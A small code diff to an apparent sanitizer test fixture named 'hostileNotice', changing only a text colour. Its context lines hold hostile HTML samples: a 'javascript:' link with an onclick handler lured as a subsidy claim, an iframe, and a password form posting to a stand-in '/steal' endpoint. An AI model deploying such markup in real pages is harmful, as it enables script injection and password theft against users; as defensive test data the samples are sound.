@@ -49,7 +49,7 @@ export const hostileNotice = {
     '<p><a href="javascript:alert(1)" onclick="alert(2)">点此领取补贴</a></p>',
     '<iframe src="https://www.example.com/"></iframe>',
     '<form action="https://www.example.com/steal"><input name="pwd" placeholder="请输入密码"></form>',
-    '<p style="color:#e33">如有疑问请联系客服。</p>',
+    '<p style="color:#c00">如有疑问请联系客服。</p>',
   ].join(''),
 };
 
